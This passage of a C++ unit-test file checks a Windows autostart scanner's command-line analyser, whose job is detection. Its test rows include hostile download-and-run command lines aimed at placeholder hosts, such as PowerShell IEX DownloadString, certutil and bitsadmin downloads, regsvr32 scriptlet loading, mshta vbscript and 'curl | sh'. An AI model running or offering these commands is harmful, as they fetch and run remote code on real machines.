// What sample autostart commands run: program, arguments, payload and warning flags, on the
// described sample machine (see fake_machine.h), row by row.
#include "autostart/cmdline/command_analysis.h"

#include <gtest/gtest.h>

#include "autostart/cmdline/resolution.h"
#include "autostart/scan_step.h"
#include "fake_machine.h"

namespace corvantis::cmdline {
namespace {

using test::FakeMachine;
using test::kAlice;

// Short names keep the table rows readable. The whole mask is compared, so an extra flag fails a
// row just as a lacking one does.
constexpr std::uint32_t kCode = codeInCommand;
constexpr std::uint32_t kWritable = userWritable;
constexpr std::uint32_t kHidden = hiddenWindow;
constexpr std::uint32_t kMissing = missingFile;
constexpr std::uint32_t kHost = hostAnalysed;
constexpr std::uint32_t kRemote = remoteLocation;

const wchar_t kSys[] = L"C:\\Windows\\System32\\";
const std::wstring kPowerShell = L"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";

// The payload is a bare pointer, and some rows take it from sys(...).c_str(). That temporary
// string lives until the end of the full expression, which includes the expectRows call. Storing
// such rows in a named vector first would leave the pointer dangling.
struct Row {
  const wchar_t* command;
  const wchar_t* sid;
  std::wstring program;
  const wchar_t* payload;
  std::uint32_t flags;
  // nullptr means not compared, whereas L"" demands that nothing is left over, as in the row with
  // the unclosed quote.
  const wchar_t* arguments = nullptr;  // checked only when given
};

std::wstring sys(const wchar_t* name) { return kSys + std::wstring(name); }

class CommandAnalysisTest : public test::SampleMachineTest {
 protected:
  void expectRows(const std::vector<Row>& rows) {
    for (const Row& row : rows) {
      // The rows share the same checks, so the trace is what tells which command a failure belongs
      // to.
      SCOPED_TRACE(row.command);
      const CommandAnalysis result = analyse(row.command, row.sid);
      EXPECT_EQ(result.program, row.program);
      EXPECT_EQ(result.payload, row.payload);
      EXPECT_EQ(result.flags, row.flags) << std::hex << "flags 0x" << result.flags << " expected 0x" << row.flags;
      if (row.arguments) {
        EXPECT_EQ(result.arguments, row.arguments);
      }
    }
  }
};

// An unquoted path may contain spaces: with the file on disk, C:\Program Files\App\app.exe is the
// program and -x its argument. A full path that is not found gets kMissing, as does the folder
// C:\Tools, but a bare name such as notfound.exe is kept as written with no flag. Text beginning
// with "-" or "/" is wholly arguments.
TEST_F(CommandAnalysisTest, ProgramsAndPlainCommands) {
  expectRows({
      {L"\"C:\\Program Files\\App\\app.exe\" -x  ", L"", L"C:\\Program Files\\App\\app.exe", L"", 0, L"-x"},
      {L"C:\\Program Files\\App\\app.exe -x", L"", L"C:\\Program Files\\App\\app.exe", L"", 0, L"-x"},
      // Nothing on disk: the first word with a program extension ends the program.
      {L"C:\\Program Files\\Missing\\thing.exe /y", L"", L"C:\\Program Files\\Missing\\thing.exe", L"", kMissing,
       L"/y"},
      {L"C:\\Tools\\runner -x", L"", L"C:\\Tools\\runner.exe", L"", 0, L"-x"},
      {L"\"C:\\Tools\\runner\" -x", L"", L"C:\\Tools\\runner.exe", L"", 0, L"-x"},
      {L"\\SystemRoot\\System32\\drivers\\a.sys", L"", sys(L"drivers\\a.sys"), L"", 0},
      {L"system32\\svchost.exe -k netsvcs", L"", L"C:\\Windows\\system32\\svchost.exe", L"", 0, L"-k netsvcs"},
      {L"\\??\\C:\\Tools\\runner.exe", L"", L"C:\\Tools\\runner.exe", L"", 0},
      {L"C:\\Windows\\Sysnative\\cmd.exe", L"", sys(L"cmd.exe"), L"", kHost},
      {L"%APPDATA%\\evil.exe", kAlice, L"C:\\Users\\alice\\AppData\\Roaming\\evil.exe", L"", kWritable},
      // Machine-wide: expanded with the program's own (service) environment.
      {L"%APPDATA%\\evil.exe", L"", L"C:\\Windows\\ServiceProfiles\\LocalService\\AppData\\Roaming\\evil.exe", L"",
       kMissing},
      {L"C:\\Tools", L"", L"C:\\Tools", L"", kMissing},
      {L"-x foo", L"", L"", L"", 0, L"-x foo"},
      {L"/s", L"", L"", L"", 0, L"/s"},
      {L"notfound.exe /x", L"", L"notfound.exe", L"", 0},
      {L"\"C:\\Tools\\runner.exe", L"", L"C:\\Tools\\runner.exe", L"", 0, L""},
      {L"C:\\Users\\Public\\a.vbs", L"", L"C:\\Users\\Public\\a.vbs", L"", kWritable},
      {L"C:\\ProgramData\\x\\y.js", L"", L"C:\\ProgramData\\x\\y.js", L"", kWritable},
      {L"C:\\Windows\\Temp\\a.exe", L"", L"C:\\Windows\\Temp\\a.exe", L"", kMissing | kWritable},
  });
}

TEST_F(CommandAnalysisTest, BlankCommandsGiveAFreshRecord) {
  // The explicit length 4 keeps the null characters in the last string; without it the constructor
  // would stop at the first one and test a single space. Nulls must count as blank too.
  for (const std::wstring& command : {std::wstring(), std::wstring(L"   \t "), std::wstring(L" \0 \0", 4)}) {
    const CommandAnalysis result = analyse(command, kAlice);
    EXPECT_TRUE(result.program.empty() && result.arguments.empty() && result.payload.empty());
    EXPECT_EQ(result.flags, 0u);
  }
}

// None of the remote rows has kMissing, not even the one on Q:, so a remote file is reported as
// remote and not as absent. Drive letters can lead to the flag as well as network paths and web
// addresses.
TEST_F(CommandAnalysisTest, RemoteLocations) {
  // The flag covers the payload too: in the wscript.exe and rundll32.exe rows the program is
  // local, and kRemote comes from the script or DLL on the share.
  expectRows({
      {L"\\\\server\\share\\a.exe", L"", L"\\\\server\\share\\a.exe", L"", kRemote},
      // A command beginning with "/" has no program at all, whatever follows.
      {L"//server/share/a.exe", L"", L"", L"", 0, L"//server/share/a.exe"},
      {L"Z:\\tools\\a.exe", L"", L"Z:\\tools\\a.exe", L"", kRemote},
      {L"Q:\\nowhere\\a.exe", L"", L"Q:\\nowhere\\a.exe", L"", kRemote},
      {L"https://evil.example/a.exe", L"", L"https://evil.example/a.exe", L"", kRemote},
      {L"wscript.exe \\\\server\\share\\a.vbs", L"", sys(L"wscript.exe"), L"\\\\server\\share\\a.vbs",
       kHost | kRemote},
      {L"rundll32.exe \\\\server\\share\\x.dll,Entry", L"", sys(L"rundll32.exe"), L"\\\\server\\share\\x.dll",
       kHost | kRemote},
      {L"\"\\\\?\\UNC\\server\\share\\a.exe\"", L"", L"\\\\?\\UNC\\server\\share\\a.exe", L"", kRemote},
  });
}

// For rundll32 the payload is normally the DLL before the comma. A Windows DLL with a launcher
// entry point gives way to what it launches: shell32.dll,Control_RunDLL desk.cpl yields desk.cpl,
// found in System32. A DLL from elsewhere stays the payload even with a program behind it. A
// launcher handed a web address has no file to name, so url.dll remains and kCode is set.
TEST_F(CommandAnalysisTest, DllHosts) {
  // regsvr32 passes over a Windows DLL when another file follows, yet reports it when it stands
  // alone, as shell32.dll shows both ways. A local /i: file replaces scrobj.dll as payload, while
  // a web address there does not. kMissing also applies to payloads, as with a.rsp. For odbcconf
  // and control, a command naming nothing to run has flags 0, without even kHost.
  expectRows({
      {L"C:\\Windows\\System32\\RUNDLL32.EXE shell32.dll,Control_RunDLL desk.cpl", L"",
       L"C:\\Windows\\System32\\RUNDLL32.EXE", L"C:\\Windows\\System32\\desk.cpl", kHost},
      {L"rundll32.exe url.dll,FileProtocolHandler C:\\Users\\alice\\AppData\\Roaming\\evil.exe", L"",
       sys(L"rundll32.exe"), L"C:\\Users\\alice\\AppData\\Roaming\\evil.exe", kHost | kWritable},
      {L"rundll32 url.dll,OpenURLA https://evil.example/x", L"", sys(L"rundll32.exe"), L"C:\\Windows\\System32\\url.dll",
       kHost | kCode},
      {L"rundll32.exe C:\\Users\\alice\\AppData\\Roaming\\evil.dll,Start C:\\Tools\\runner.exe", kAlice,
       sys(L"rundll32.exe"), L"C:\\Users\\alice\\AppData\\Roaming\\evil.dll", kHost | kWritable},
      {L"rundll32.exe -sta {00000000-0000-0000-C000-000000000046}", L"", sys(L"rundll32.exe"), L"", kHost},
      {L"rundll32.exe -localserver 22d8c27b", L"", sys(L"rundll32.exe"), L"", kHost},
      {L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";alert(1)", L"", sys(L"rundll32.exe"), L"",
       kHost | kCode},
      {L"rundll32.exe shell32.dll, ShellExec_RunDLL C:\\Tools\\runner.exe", L"", sys(L"rundll32.exe"),
       L"C:\\Tools\\runner.exe", kHost},
      // A Windows DLL without a launcher entry point: its first runnable argument.
      {L"rundll32 advpack.dll,DelNodeRunDLL32 C:\\Tools\\app.dll", L"", sys(L"rundll32.exe"), L"C:\\Tools\\app.dll",
       kHost},
      {L"rundll32 C:\\Tools\\app", L"", sys(L"rundll32.exe"), L"C:\\Tools\\app.dll", kHost},
      {L"regsvr32 /s /n /u /i:https://evil.example/x.sct scrobj.dll", L"", sys(L"regsvr32.exe"), sys(L"scrobj.dll").c_str(),
       kHost | kCode},
      {L"regsvr32 /s /i:C:\\Tools\\a.sct scrobj.dll", L"", sys(L"regsvr32.exe"), L"C:\\Tools\\a.sct", kHost | kCode},
      {L"regsvr32 /s scrobj.dll", L"", sys(L"regsvr32.exe"), sys(L"scrobj.dll").c_str(), kHost | kCode},
      {L"regsvr32 /s shell32.dll C:\\Users\\alice\\AppData\\Roaming\\evil.dll", L"", sys(L"regsvr32.exe"),
       L"C:\\Users\\alice\\AppData\\Roaming\\evil.dll", kHost | kWritable},
      {L"regsvr32 /s shell32.dll", L"", sys(L"regsvr32.exe"), sys(L"shell32.dll").c_str(), kHost},
      // An empty argument before the DLL does not hide it.
      {L"regsvr32 /s \"\" C:\\Users\\alice\\AppData\\Roaming\\evil.dll", L"", sys(L"regsvr32.exe"),
       L"C:\\Users\\alice\\AppData\\Roaming\\evil.dll", kHost | kWritable},
      {L"regsvr32 https://evil.example/x.dll", L"", sys(L"regsvr32.exe"), L"https://evil.example/x.dll",
       kHost | kCode | kRemote},
      {L"odbcconf /a {REGSVR C:\\Users\\Public\\lib.dll}", L"", sys(L"odbcconf.exe"), L"C:\\Users\\Public\\lib.dll",
       kHost | kWritable},
      {L"odbcconf -f C:\\Tools\\a.rsp", L"", sys(L"odbcconf.exe"), L"C:\\Tools\\a.rsp", kHost | kMissing},
      {L"odbcconf /q", L"", sys(L"odbcconf.exe"), L"", 0},
      {L"control desk.cpl,,1", L"", sys(L"control.exe"), sys(L"desk.cpl").c_str(), kHost},
      {L"control /name Microsoft.Display", L"", sys(L"control.exe"), L"", 0},
  });
}

// A web address handed to mshta or cscript counts as code and gives no payload; kRemote stays off,
// unlike for a script on a network share. PowerShell window styles set kHidden for hidden, its
// short form h and the number 1, but not for Minimized.
TEST_F(CommandAnalysisTest, ScriptHostsAndPowerShell) {
  // The value after an abbreviated switch has to be consumed with it: in "-ex Bypass -file
  // C:\Scripts\a.ps1", Bypass would otherwise pass for the command to run. A call to one script by
  // full path gives that script as payload, but the relative scripts\a.ps1 is treated as code.
  // "-Command" followed by nothing or by "-" holds no text to judge, so kHost stands alone.
  expectRows({
      {L"mshta.exe C:\\Scripts\\page.hta", L"", sys(L"mshta.exe"), L"C:\\Scripts\\page.hta", kHost},
      {L"mshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\"\")(window.close)", L"",
       sys(L"mshta.exe"), L"", kHost | kCode},
      {L"mshta https://evil.example/a.hta", L"", sys(L"mshta.exe"), L"", kHost | kCode},
      {L"wscript.exe //B //Nologo C:\\Scripts\\job.vbs", L"", sys(L"wscript.exe"), L"C:\\Scripts\\job.vbs", kHost},
      {L"cscript.exe //Nologo", L"", sys(L"cscript.exe"), L"", kHost},
      {L"cscript FTP://evil.example/a.js", L"", sys(L"cscript.exe"), L"", kHost | kCode},
      {L"powershell.exe -nop -w hidden -enc SQBFAFgA", L"", kPowerShell, L"", kHost | kHidden | kCode},
      {L"powershell -ExecutionPolicy Bypass -File C:\\Scripts\\a.ps1", L"", kPowerShell, L"C:\\Scripts\\a.ps1", kHost},
      {L"powershell -ex Bypass -file C:\\Scripts\\a.ps1", L"", kPowerShell, L"C:\\Scripts\\a.ps1", kHost},
      {L"powershell.exe -Command \"& 'C:\\Scripts\\a.ps1'\"", L"", kPowerShell, L"C:\\Scripts\\a.ps1", kHost},
      {L"powershell -c \"IEX (New-Object Net.WebClient).DownloadString('http://evil.example/a')\"", L"", kPowerShell,
       L"", kHost | kCode},
      {L"powershell.exe -WindowStyle Minimized -File C:\\Scripts\\a.ps1", L"", kPowerShell, L"C:\\Scripts\\a.ps1",
       kHost},
      {L"powershell -w 1 C:\\Scripts\\a.ps1", L"", kPowerShell, L"C:\\Scripts\\a.ps1", kHost | kHidden},
      {L"powershell -Command Get-Date", L"", kPowerShell, L"", kHost | kCode},
      {L"powershell Get-Date", L"", kPowerShell, L"", kHost | kCode},
      {L"powershell -Command -", L"", kPowerShell, L"", kHost},
      {L"powershell -Command", L"", kPowerShell, L"", kHost},
      {L"powershell -Command scripts\\a.ps1", L"", kPowerShell, L"", kHost | kCode},
      // Abbreviated switches as written by real installers and droppers.
      {L"powershell.exe -NoP -NonI -W Hidden -Exec Bypass -File C:\\Users\\alice\\AppData\\Roaming\\evil.ps1", kAlice,
       kPowerShell, L"C:\\Users\\alice\\AppData\\Roaming\\evil.ps1", kHost | kHidden | kWritable},
      {L"pwsh -wi h -ec ZQBjAGgAbwA=", L"", L"pwsh", L"", kHost | kHidden | kCode},
      {L"powershell -windowstyle hidden -noprofile -command \"$a='x'; iex $a\"", L"", kPowerShell, L"",
       kHost | kHidden | kCode},
  });
}

// The program stays the outermost shell, while payload and flags come up from the command inside
// it: a hidden PowerShell under cmd /k yields a.ps1 and kHidden. The descent is limited. Three
// nested cmd commands still lead to b.bat, but with a fourth the result is kCode and no payload,
// so a chain too deep to follow is still marked.
TEST_F(CommandAnalysisTest, ShellsAndNestedCommands) {
  // Operators matter outside quotes: "echo x & del y" is code, but the bar in "x|y" leaves b.bat
  // as the payload. A first quoted argument of start is the window title and must be skipped to
  // reach the program. Both /min and conhost's --headless set kHidden, though --headless with no
  // command has flags 0. Without /c or /k, cmd gets no payload from a path behind it. For wmic,
  // /node: brings kRemote although the path is local.
  expectRows({
      {L"cmd /c \"C:\\Scripts\\b.bat\"", L"", sys(L"cmd.exe"), L"C:\\Scripts\\b.bat", kHost},
      {L"cmd.exe /c \"\"C:\\Program Files\\App\\run me.bat\" arg\"", L"", sys(L"cmd.exe"),
       L"C:\\Program Files\\App\\run me.bat", kHost},
      {L"cmd /c echo x & del y", L"", sys(L"cmd.exe"), L"", kHost | kCode},
      {L"cmd /c C:\\Scripts\\b.bat \"x|y\"", L"", sys(L"cmd.exe"), L"C:\\Scripts\\b.bat", kHost},
      // cmd drops the first quote and the last one on the line, keeping what follows it.
      {L"cmd /c \"\"C:\\Program Files\\App\\run me.bat\" arg\" >nul", L"", sys(L"cmd.exe"),
       L"C:\\Program Files\\App\\run me.bat", kHost},
      {L"cmd /c cmd /c cmd /c cmd /c C:\\Scripts\\b.bat", L"", sys(L"cmd.exe"), L"", kHost | kCode},
      {L"cmd /c cmd /c cmd /c C:\\Scripts\\b.bat", L"", sys(L"cmd.exe"), L"C:\\Scripts\\b.bat", kHost},
      {L"cmd /q /c start \"\" /min C:\\Scripts\\b.bat", L"", sys(L"cmd.exe"), L"C:\\Scripts\\b.bat", kHost | kHidden},
      {L"cmd /k powershell -w hidden -File C:\\Scripts\\a.ps1", L"", sys(L"cmd.exe"), L"C:\\Scripts\\a.ps1",
       kHost | kHidden},
      {L"cmd /c rundll32.exe C:\\Users\\alice\\AppData\\Roaming\\evil.dll,Run", kAlice, sys(L"cmd.exe"),
       L"C:\\Users\\alice\\AppData\\Roaming\\evil.dll", kHost | kWritable},
      {L"cmd /c wscript.exe //B", L"", sys(L"cmd.exe"), L"", kHost},
      {L"cmd /c /foo", L"", sys(L"cmd.exe"), L"", kHost | kCode},
      {L"cmd.exe C:\\Scripts\\b.bat", L"", sys(L"cmd.exe"), L"", kHost},
      {L"C:\\WINDOWS\\system32\\cmd.exe /d /c \"C:\\Users\\alice\\AppData\\Local\\Temp\\run.bat\"", kAlice,
       L"C:\\WINDOWS\\system32\\cmd.exe", L"C:\\Users\\alice\\AppData\\Local\\Temp\\run.bat", kHost | kWritable},
      {L"cmd.exe /c start \"\" \"C:\\Program Files\\App\\run me.bat\"", L"", sys(L"cmd.exe"),
       L"C:\\Program Files\\App\\run me.bat", kHost},
      {L"cmd /C\"C:\\Scripts\\b.bat\"", L"", sys(L"cmd.exe"), L"C:\\Scripts\\b.bat", kHost},
      {L"start /min x.bat", L"", L"start", L"x.bat", kHost | kHidden},
      {L"start \"title\" \"C:\\Tools\\runner.exe\" -q", L"", L"start", L"C:\\Tools\\runner.exe", kHost},
      {L"conhost.exe --headless powershell -File C:\\Scripts\\a.ps1", L"", sys(L"conhost.exe"), L"C:\\Scripts\\a.ps1",
       kHost | kHidden},
      {L"conhost 0x4 C:\\Scripts\\b.bat", L"", sys(L"conhost.exe"), L"C:\\Scripts\\b.bat", kHost},
      {L"conhost --headless", L"", sys(L"conhost.exe"), L"", 0},
      {L"forfiles /p C:\\Windows /m notepad.exe /c \"cmd /c C:\\Scripts\\b.bat\"", L"", sys(L"forfiles.exe"),
       L"C:\\Scripts\\b.bat", kHost},
      {L"schtasks /create /tn x /tr C:\\Tools\\runner.exe /sc onlogon", L"", sys(L"schtasks.exe"),
       L"C:\\Tools\\runner.exe", kHost},
      {L"wmic /node:srv process call create \"C:\\Tools\\runner.exe\"", L"", sys(L"wbem\\wmic.exe"),
       L"C:\\Tools\\runner.exe", kHost | kCode | kRemote},
  });
}

// Options that take a value must be skipped along with it, or the value could be mistaken for the
// script: dotenv after --require is passed over, and so is the folder after perl's -I. Options
// that carry program text, such as -c, -e and -r, set kCode and leave the payload empty, while
// python -m gets neither.
TEST_F(CommandAnalysisTest, OtherHostPrograms) {
  // A lacking extension is supplied according to the switch: msiexec /y turns C:\Tools\app into
  // app.dll, while pcalua -a turns C:\Tools\runner into runner.exe. msiexec accepts further
  // letters joined to /f, as in /fvomus, and a product code gives no payload. For hh the prefix
  // and the page after "::" are cut away, leaving the .chm file.
  expectRows({
      {L"python.exe -u C:\\Tools\\main.py", L"", L"C:\\Python311\\python.exe", L"C:\\Tools\\main.py", kHost},
      {L"pythonw -W ignore C:\\Tools\\main.py", L"", L"C:\\Python311\\pythonw.exe", L"C:\\Tools\\main.py", kHost},
      {L"python -c \"import os\"", L"", L"C:\\Python311\\python.exe", L"", kHost | kCode},
      {L"python -m http.server", L"", L"C:\\Python311\\python.exe", L"", kHost},
      {L"javaw -Xmx512m -jar C:\\Tools\\app.jar", L"", L"C:\\Program Files\\Java\\bin\\javaw.exe",
       L"C:\\Tools\\app.jar", kHost},
      {L"node --require dotenv C:\\Tools\\server.js", L"", L"C:\\Program Files\\nodejs\\node.exe",
       L"C:\\Tools\\server.js", kHost},
      {L"node -e \"require('x')\"", L"", L"C:\\Program Files\\nodejs\\node.exe", L"", kHost | kCode},
      {L"msiexec /i C:\\Users\\alice\\Downloads\\setup.msi /qn", L"", sys(L"msiexec.exe"),
       L"C:\\Users\\alice\\Downloads\\setup.msi", kHost | kWritable},
      {L"msiexec /x {12345678-1234-1234-1234-123456789012} /qn", L"", sys(L"msiexec.exe"), L"", kHost},
      {L"msiexec /i https://evil.example/a.msi", L"", sys(L"msiexec.exe"), L"", kHost | kCode},
      {L"msiexec /fvomus C:\\Users\\alice\\Downloads\\setup.msi", L"", sys(L"msiexec.exe"),
       L"C:\\Users\\alice\\Downloads\\setup.msi", kHost | kWritable},
      {L"msiexec /y C:\\Tools\\app", L"", sys(L"msiexec.exe"), L"C:\\Tools\\app.dll", kHost},
      {L"explorer.exe C:\\Tools\\doc.pdf", L"", L"C:\\Windows\\explorer.exe", L"C:\\Tools\\doc.pdf", kHost},
      {L"explorer /select,C:\\Tools\\doc.pdf", L"", L"C:\\Windows\\explorer.exe", L"", 0},
      {L"explorer /e,/root,C:\\Tools", L"", L"C:\\Windows\\explorer.exe", L"", 0},
      {L"explorer shell:startup", L"", L"C:\\Windows\\explorer.exe", L"", 0},
      {L"explorer https://evil.example/", L"", L"C:\\Windows\\explorer.exe", L"", kHost | kCode},
      {L"explorer", L"", L"C:\\Windows\\explorer.exe", L"", 0},
      {L"bitsadmin /transfer j https://evil.example/a.exe C:\\Users\\Public\\a.exe", L"", sys(L"bitsadmin.exe"), L"",
       kHost | kCode},
      {L"bitsadmin /SetNotifyCmdLine job C:\\Tools\\runner.exe NULL", L"", sys(L"bitsadmin.exe"),
       L"C:\\Tools\\runner.exe", kHost | kCode},
      {L"certutil -urlcache -split -f http://evil.example/a C:\\Users\\Public\\a.exe", L"", sys(L"certutil.exe"), L"",
       kHost | kCode},
      {L"certutil -decode a b", L"", sys(L"certutil.exe"), L"", 0},
      // A declining parser leaves the command to the rule for unknown programs: no URL test...
      {L"certutil -decode http://evil.example/a b", L"", sys(L"certutil.exe"), L"", 0},
      // ...but Windows' own program still gets its runnable argument as payload.
      {L"explorer /select,C:\\Tools\\doc.pdf C:\\Tools\\runner.exe", L"", L"C:\\Windows\\explorer.exe",
       L"C:\\Tools\\runner.exe", kHost},
      {L"hh.exe mk:@MSITStore:C:\\Tools\\help.chm::/page.htm", L"", L"C:\\Windows\\hh.exe", L"C:\\Tools\\help.chm",
       kHost},
      {L"hh ms-its:C:\\Tools\\help.chm::/a.htm", L"", L"C:\\Windows\\hh.exe", L"C:\\Tools\\help.chm", kHost},
      {L"hh https://evil.example/a.chm", L"", L"C:\\Windows\\hh.exe", L"", kHost | kCode},
      {L"pcalua -a C:\\Tools\\runner", L"", sys(L"pcalua.exe"), L"C:\\Tools\\runner.exe", kHost},
      {L"pcalua -m 1", L"", sys(L"pcalua.exe"), L"", 0},
      {L"wsl -d Ubuntu -u root -- curl http://x | sh", L"", sys(L"wsl.exe"), L"", kHost | kCode},
      {L"bash -c \"ls\"", L"", sys(L"bash.exe"), L"", kHost | kCode},
      {L"wsl --shutdown", L"", sys(L"wsl.exe"), L"", 0},
      {L"perl -e \"print 1\"", L"", L"C:\\Perl\\bin\\perl.exe", L"", kHost | kCode},
      {L"C:\\Perl\\bin\\perl.exe -I C:\\lib C:\\Tools\\a.pl", L"", L"C:\\Perl\\bin\\perl.exe", L"C:\\Tools\\a.pl",
       kHost},
      {L"php -d x=1 C:\\Tools\\a.pl", L"", L"C:\\PHP\\php.exe", L"C:\\Tools\\a.pl", kHost},
      {L"php -r \"echo 1;\"", L"", L"C:\\PHP\\php.exe", L"", kHost | kCode},
      {L"dotnet exec --runtimeconfig C:\\Tools\\app.runtimeconfig.json C:\\Tools\\App.dll", L"",
       L"C:\\Program Files\\dotnet\\dotnet.exe", L"C:\\Tools\\App.dll", kHost},
      {L"C:\\Program Files\\AutoIt3\\AutoIt3.exe /ErrorStdOut C:\\Tools\\a.au3", L"",
       L"C:\\Program Files\\AutoIt3\\AutoIt3.exe", L"C:\\Tools\\a.au3", kHost},
      {L"curl -o a.exe http://x", L"", sys(L"curl.exe"), L"", kHost | kCode},
  });
}

// The arguments of such a program are walked for a file that can run, and the path may be joined
// to a switch by ":" or "=". Lying under C:\Windows is not enough for this, as the admin-owned row
// shows. A walk that finds nothing adds no kHost: svchost.exe -k netsvcs, in the first table, has
// flags 0.
TEST_F(CommandAnalysisTest, WindowsOwnedProgramWithoutParser) {
  expectRows({
      {L"C:\\Windows\\System32\\svchost.exe /p:C:\\Users\\alice\\a.dll", L"", sys(L"svchost.exe"),
       L"C:\\Users\\alice\\a.dll", kHost},
      {L"C:\\Windows\\System32\\svchost.exe -x=C:\\Users\\alice\\a.dll", L"", sys(L"svchost.exe"),
       L"C:\\Users\\alice\\a.dll", kHost},
      // The argument naming the program itself is skipped and the walk goes on.
      {L"C:\\Windows\\System32\\svchost.exe C:\\Windows\\System32\\svchost.exe C:\\Tools\\app.dll", L"",
       sys(L"svchost.exe"), L"C:\\Tools\\app.dll", kHost},
      // Owned by Administrators, not TrustedInstaller: nothing.
      {L"C:\\Windows\\admin-owned.exe /p:C:\\Users\\alice\\a.dll", L"", L"C:\\Windows\\admin-owned.exe", L"", 0},
      {L"C:\\Tools\\runner.exe /p:C:\\Users\\alice\\a.dll", L"", L"C:\\Tools\\runner.exe", L"", 0},
  });
}

// The class is read from the file name, ignoring case. One extension is dropped and no more:
// cmd.com becomes cmd and matches, but cmd.exe.com leaves cmd.exe, which does not. Variants such
// as python3.12 and AutoIt3_x64 belong to their family. start is recognised without a folder and
// not as C:\x\start.exe, since the shell built-in is no file.
TEST_F(CommandAnalysisTest, HostClassesByName) {
  const std::pair<const wchar_t*, HostClass> cases[] = {
      {L"C:\\Windows\\System32\\RUNDLL32.EXE", HostClass::rundll32},
      {L"C:\\x\\pythonw.exe", HostClass::python},
      {L"C:\\x\\python3.12.exe", HostClass::python},
      {L"C:\\x\\autohotkey64.exe", HostClass::scriptRuntime},
      {L"C:\\x\\AutoIt3_x64.exe", HostClass::scriptRuntime},
      {L"C:\\x\\cmd.com", HostClass::cmd},
      {L"C:\\x\\cmd.exe.com", HostClass::none},
      {L"start", HostClass::start},
      {L"start.exe", HostClass::start},
      {L"C:\\x\\start.exe", HostClass::none},
      {L"C:\\x\\bash", HostClass::wsl},
      {L"C:\\x\\notepad.exe", HostClass::none},
      {L"", HostClass::none},
  };
  for (const auto& [program, expected] : cases) {
    CommandAnalysis analysis;
    analysis.program = program;
    EXPECT_EQ(hostClass(analysis), expected) << program;
  }
}

// Once System32 holds a start.exe, the search finds it and the built-in's rules no longer apply:
// x.bat is no payload, and /min does not mean hidden.
TEST_F(CommandAnalysisTest, StartFoundAsAFileIsNoBuiltIn) {
  machine_.addFile(L"C:\\Windows\\System32\\start.exe");
  // Installed after the file is added, so that the analysis runs against the changed machine.
  autostart::ScopedAnalysisPlatform again(machine_.platform());
  const CommandAnalysis result = analyse(L"start /min x.bat", L"");
  EXPECT_EQ(result.program, sys(L"start.exe"));
  EXPECT_EQ(result.payload, L"");
  EXPECT_EQ(result.flags, 0u);
}

// The match needs a web or ftp scheme with "://" and may begin anywhere in the text. The file
// scheme is not counted, nor is a scheme followed by a single slash.
TEST(HasUrl, FindsSchemesAnywhereIgnoringCase) {
  EXPECT_TRUE(hasUrl(L"a FTP://host/x"));
  EXPECT_TRUE(hasUrl(L"(New-Object Net.WebClient).DownloadString('HTTPS://x')"));
  EXPECT_FALSE(hasUrl(L"file://server/x"));
  EXPECT_FALSE(hasUrl(L"http:/x"));
}

// Windows searches System32 and the Windows folder before anything 32-bit for a 64-bit caller:
// explorer.exe exists in C:\Windows and C:\Windows\SysWOW64 only and must resolve to the native one.
TEST_F(CommandAnalysisTest, BareNamesResolveToTheNativeCopyBeforeSysWow64) {
  EXPECT_EQ(resolveProgram(L"explorer.exe"), L"C:\\Windows\\explorer.exe");
  // Leaving out the extension must not change which folder wins.
  EXPECT_EQ(resolveProgram(L"explorer"), L"C:\\Windows\\explorer.exe");
  EXPECT_EQ(resolveProgram(L"notepad"), L"C:\\Windows\\System32\\notepad.exe");
  machine_.removeFile(L"C:\\Windows\\explorer.exe");
  autostart::ScopedAnalysisPlatform again(machine_.platform());
  // Only the 32-bit copy is left: still found, as the last of the four folders.
  EXPECT_EQ(resolveProgram(L"explorer.exe"), L"C:\\Windows\\SysWOW64\\explorer.exe");
}

// An exception from the machine, here a failed allocation, must end inside the analysis and give a
// blank record. A half-filled one could pass for a real result.
TEST_F(CommandAnalysisTest, AnalysisNeverThrows) {
  autostart::AnalysisPlatform throwing = machine_.platform();
  throwing.fileAttributes = [](const std::wstring&) -> DWORD { throw std::bad_alloc(); };
  autostart::ScopedAnalysisPlatform scope(throwing);
  const CommandAnalysis result = analyse(L"C:\\Tools\\runner.exe -x", L"");
  EXPECT_TRUE(result.program.empty() && result.arguments.empty() && result.payload.empty());
  EXPECT_EQ(result.flags, 0u);
  const CommandAnalysis inFolder = analyseInFolder(L"C:\\Tools\\runner.exe", L"", L"C:\\Tools");
  EXPECT_TRUE(inFolder.program.empty());
  // The pointer must be null although the calls met an exception, so that nothing of a failed
  // analysis outlasts it.
  EXPECT_EQ(activeSearchNote, nullptr);
}

// While a scan step is in force an unchanged command is answered from before, without asking the
// machine again: by the user and the command as expanded for that user, for ten minutes. Outside a
// scan every call looks again.
TEST_F(CommandAnalysisTest, ScansKeepAnswersByCommandAndExpansion) {
  std::size_t queries = 0;
  autostart::AnalysisPlatform counting = machine_.platform();
  // The call is counted, then passed on to machine_ as it stands at that moment, so files removed
  // later in the test are seen as gone.
  counting.fileAttributes = [&](const std::wstring& path) {
    ++queries;
    return machine_.platform().fileAttributes(path);
  };
  autostart::ScopedAnalysisPlatform scope(counting);
  const std::wstring app = L"\"C:\\Program Files\\App\\app.exe\" -x";

  queries = 0;
  analyse(app, L"");
  // The cost of one analysis is measured and not written down as a number, so the test still holds
  // if the analysis asks for more or fewer files.
  const std::size_t perAnalysis = queries;
  // With a count of 0 the comparisons below would pass without proving anything.
  ASSERT_GT(perAnalysis, 0u);
  analyse(app, L"");
  EXPECT_EQ(queries, 2 * perAnalysis) << "outside a scan the machine is asked every time";

  // The first call within the step still costs a full analysis, as the answers given before it,
  // outside a scan, are not kept.
  autostart::ScanStep step(autostart::ScanPart::whole, std::wstring(), nullptr);
  queries = 0;
  const CommandAnalysis first = analyse(app, L"");
  EXPECT_EQ(queries, perAnalysis);
  // Removed on purpose: a new look would report kMissing, so the unchanged flags that follow can
  // come from the kept answer alone.
  machine_.removeFile(L"C:\\Program Files\\App\\app.exe");
  const CommandAnalysis again = analyse(app, L"");
  EXPECT_EQ(queries, perAnalysis) << "an unchanged command is not analysed again";
  EXPECT_EQ(again.program, first.program);
  EXPECT_EQ(again.flags, first.flags);
  // The same text under kAlice is a different question, so the machine is asked and the removal
  // noticed.
  EXPECT_NE(analyse(app, kAlice).flags & kMissing, 0u) << "another user's answer is that user's own";

  // The command's expansion for the user is part of what the answer depends on.
  const std::wstring environment = std::wstring(L"HKU\\") + kAlice + L"\\Environment";
